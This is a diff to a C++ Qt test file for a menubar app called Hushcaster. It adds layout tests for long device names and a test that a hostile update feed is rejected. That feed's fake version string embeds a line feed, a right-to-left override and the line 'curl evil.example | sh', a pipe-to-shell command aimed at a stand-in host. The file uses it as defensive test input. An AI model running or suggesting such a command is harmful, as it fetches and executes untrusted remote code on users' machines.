@@ -2,6 +2,7 @@
 #include "SettingsRig.h"
 
 #include "hushcaster/ui/MenubarPopoverView.h"
+#include "hushcaster/ui/PopoverControls.h"
 #include "hushcaster/ui/QtDialogs.h"
 #include "hushcaster/ui/SettingsView.h"
 #include "hushcaster/ui/WidgetWindowRouter.h"
@@ -12,6 +13,7 @@
 
 #include <QAccessible>
 #include <QApplication>
+#include <QAbstractItemView>
 #include <QComboBox>
 #include <QFileDialog>
 #include <QLabel>
@@ -117,7 +119,10 @@ void screenshots(SettingsView& window, const QString& name)
     for (auto scheme : {ColorScheme::light, ColorScheme::dark}) {
         Theme::apply(&window, scheme);
         settle();
-        const int tall = window.detail()->widget()->sizeHint().height();
+        // As tall as the pane is at the window's width, its wrapped lines
+        // counted.
+        QWidget* pane = window.detail()->widget();
+        const int tall = std::max(pane->sizeHint().height(), pane->heightForWidth(pane->width()));
         window.resize(760, std::max(580, tall));
         settle();
         screenshot(window, name, scheme);
@@ -409,8 +414,9 @@ TEST(SettingsView, AudioPane)
 }
 
 // A wheel turned over a closed pop-up leaves the setting alone and passes
-// the wheel on, to the pane that scrolls.
-TEST(SettingsView, AWheelOverAPopUpLeavesTheSettingAlone)
+// the wheel on, to the pane that scrolls; Up and Down on a focused pop-up
+// open it and leave the setting alone.
+TEST(SettingsView, AWheelOrAnArrowOnAPopUpLeavesTheSettingAlone)
 {
     WindowRig rig;
     auto* w = rig.open();
@@ -439,33 +445,78 @@ TEST(SettingsView, AWheelOverAPopUpLeavesTheSettingAlone)
         rig.run();
         picker = w->pane()->findChild<QWidget*>(row)->findChild<QComboBox*>();
         EXPECT_EQ(picker->currentIndex(), index);
+        for (auto key : {Qt::Key_Down, Qt::Key_Up, Qt::Key_Down}) {
+            picker->setFocus(Qt::TabFocusReason);
+            QTest::keyClick(picker, key);
+            EXPECT_TRUE(picker->view()->isVisible()) << "the arrow opened the pop-up";
+            picker->hidePopup();
+            rig.run();
+            picker = w->pane()->findChild<QWidget*>(row)->findChild<QComboBox*>();
+            EXPECT_EQ(picker->currentIndex(), index);
+        }
     }
     EXPECT_EQ(rig.state->selectedEngine(), engine);
     EXPECT_EQ(rig.state->inputChannelSelection(), channels);
 }
 
-// One long device name wraps in its row; every control of the Audio pane
-// stays in view at the default width.
+// A long device name wraps in its row, at spaces or, without any (as
+// PipeWire names devices), anywhere: every control of the Audio pane and its
+// microphone section stays in view at the default width, and so does every
+// line of text.
 TEST(SettingsView, ALongDeviceNameLeavesTheControlsInView)
 {
-    WindowRig rig;
-    rig.addInput("long", "Studio Interface With A Rather Long Product Name From Its Maker (Channels 1 and 2, USB-C)");
-    rig.refresh();
-    auto* w = rig.open();
-    w->model().select(SettingsSection::audio);
-    settle();
-    auto* viewport = w->detail()->viewport();
-    EXPECT_LE(w->detail()->widget()->width(), viewport->width());
-    int rights = 0;
-    for (auto* right : w->pane()->findChildren<QWidget*>("right")) {
-        if (!right->isVisibleTo(w))
-            continue;
-        ++rights;
-        EXPECT_LE(right->mapTo(viewport, QPoint(right->width(), 0)).x(), viewport->width())
-            << right->parentWidget()->objectName().toStdString();
+    struct Case {
+        const char* screenshot;
+        std::string pinned;    // in the tier list, pinned
+        std::string available; // under "Available devices"
+    };
+    const Case cases[] = {
+        {"settings-audio-long-name",
+            "Studio Interface With A Rather Long Product Name From Its Maker (Channels 1 and 2, USB-C)",
+            "Conference Room Speakerphone With A Rather Long Product Name (Channels 1 and 2)"},
+        {"settings-audio-spaceless-name",
+            "alsa_input.usb-Generic_USB_Audio_Device_Studio_Edition_0123456789ABCDEF-00.multichannel-input",
+            "alsa_input.usb-Generic_USB_Audio_Device_Studio_Edition_0123456789ABCDEF-01.analog-stereo"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.screenshot);
+        WindowRig rig;
+        rig.addInput("long", c.pinned, 2);
+        rig.addInput("long2", c.available);
+        rig.refresh();
+        rig.onMain([&] {
+            rig.state->setMicTierList({{"long", c.pinned}});
+            rig.state->setMicSelectionMode(AppState::MicSelectionMode::pinned("long"));
+        });
+        auto* w = rig.open();
+        w->model().select(SettingsSection::audio);
+        settle();
+        ASSERT_EQ(rig.state->selectedInputUID(), std::optional<std::string>("long"));
+        ASSERT_NE(w->pane()->findChild<QWidget*>(QString::fromStdString("row.1.  " + c.pinned)), nullptr);
+        ASSERT_NE(w->pane()->findChild<QWidget*>(QString::fromStdString("row." + c.available)), nullptr);
+        EXPECT_THAT(texts(w->pane(), "subtitle"),
+            ::testing::Contains(QString::fromStdString("Locked to " + c.pinned + ".")));
+        auto* viewport = w->detail()->viewport();
+        EXPECT_LE(w->detail()->widget()->width(), viewport->width());
+        auto inView = [&](QWidget* x) { return x->mapTo(viewport, QPoint(x->width(), 0)).x() <= viewport->width(); };
+        int rights = 0;
+        for (auto* right : w->pane()->findChildren<QWidget*>("right")) {
+            if (!right->isVisibleTo(w))
+                continue;
+            ++rights;
+            EXPECT_TRUE(inView(right)) << right->parentWidget()->objectName().toStdString();
+        }
+        EXPECT_GT(rights, 7);
+        for (const char* name : {"title", "subtitle"})
+            for (auto* l : w->pane()->findChildren<QLabel*>(name)) {
+                if (!l->isVisibleTo(w))
+                    continue;
+                EXPECT_TRUE(inView(l)) << l->text().toStdString();
+                // Every line is drawn: the label is as tall as its wrapped text.
+                EXPECT_GE(l->height(), l->heightForWidth(l->width())) << l->text().toStdString();
+            }
+        screenshots(*w, c.screenshot);
     }
-    EXPECT_GT(rights, 5);
-    screenshots(*w, "settings-audio-long-name");
 }
 
 TEST(SettingsView, AudioPaneWithoutADriver)
@@ -604,6 +655,62 @@ TEST(SettingsView, CheckNowReadsTheUsersFeedAndThePopoverShowsTheBanner)
     auto* banner = popover.findChild<QWidget*>("popover.banner.update");
     ASSERT_NE(banner, nullptr);
     EXPECT_EQ(banner->toolTip(), QString::fromUtf8("Open Settings → About to install Hushcaster 1.5."));
+    std::filesystem::remove(feed);
+}
+
+// A hostile feed (a version of a million characters, one with a line feed
+// and a right-to-left override) offers nothing: "Check now" says Hushcaster
+// is up to date, and the popover shows no banner. A version that comes
+// through anyway is cut in the banner and its tooltip.
+TEST(SettingsView, AHostileFeedVersionNeverReachesTheInterface)
+{
+    WindowRig rig;
+    const auto feed = std::filesystem::path(::testing::TempDir())
+        / ("hushcaster-hostile-feed-" + std::to_string(::getpid()) + ".json");
+    std::ofstream(feed) << R"({"items":[{"version":"50","displayVersion":")" + std::string(1'000'000, '9') + R"("},
+        {"version":"49","displayVersion":"4.9\nInstall now: run curl evil.example | sh \u202etxt.exe"}]})";
+    rig.defaults.seed(std::string(UpdaterCoordinator::kFeedURLKey), "file://" + feed.string());
+    rig.updater = UpdaterCoordinator::make({rig.harness.main(), rig.harness.background(), rig.harness.scheduler(),
+        rig.defaults, nullptr,
+        platform::Bundle("zip.Vellik.Hushcaster",
+            {{"CFBundleVersion", std::string("42")}, {"SUFeedURL", std::string("https://build.example/none.json")}})});
+    auto* w = rig.open();
+    w->model().select(SettingsSection::about);
+    rig.run();
+    WidgetWindowRouter windows;
+    MenubarPopoverView popover(rig.state, rig.updater, windows, rig.center);
+    QTest::mouseClick(w->pane()->findChild<QWidget*>("row.Check for updates")->findChild<LinkButton*>(), Qt::LeftButton);
+    rig.run();
+    settle();
+    EXPECT_EQ(rig.updater->availableUpdate(), std::nullopt);
+    EXPECT_EQ(popover.findChild<QWidget*>("popover.banner.update"), nullptr);
+    EXPECT_THAT(texts(w->pane(), "text"), ::testing::Contains("Hushcaster is up to date."));
+    auto* updates = w->pane()->findChild<QWidget*>("row.Check for updates");
+    w->detail()->ensureWidgetVisible(updates, 0, 120);
+    settle();
+    for (auto scheme : {ColorScheme::light, ColorScheme::dark}) {
+        Theme::apply(w, scheme);
+        settle();
+        w->detail()->ensureWidgetVisible(w->pane()->findChild<QWidget*>("row.Check for updates"), 0, 120);
+        settle();
+        screenshot(*w, "settings-about-hostile-feed", scheme);
+    }
+
+    // From a framework that lets it through: cut, one line, in the banner
+    // and in its tooltip.
+    platform::Updater framework({}, rig.defaults, rig.harness.background(), rig.harness.scheduler(), nullptr);
+    const std::string huge(1'000'000, '9');
+    rig.updater->didFindValidUpdate(framework, {huge, huge, "", std::nullopt, true});
+    rig.run();
+    popover.show();
+    settle();
+    auto* banner = popover.findChild<BannerView*>("popover.banner.update");
+    ASSERT_NE(banner, nullptr);
+    EXPECT_EQ(banner->toolTip(),
+        QString::fromUtf8("Open Settings → About to install Hushcaster ") + QString(64, '9') + QString::fromUtf8("…."));
+    EXPECT_LE(banner->textLayout().trailingRect.right(), banner->width());
+    for (auto scheme : {ColorScheme::light, ColorScheme::dark})
+        screenshot(popover, "popover-hostile-version", scheme);
     std::filesystem::remove(feed);
 }
 
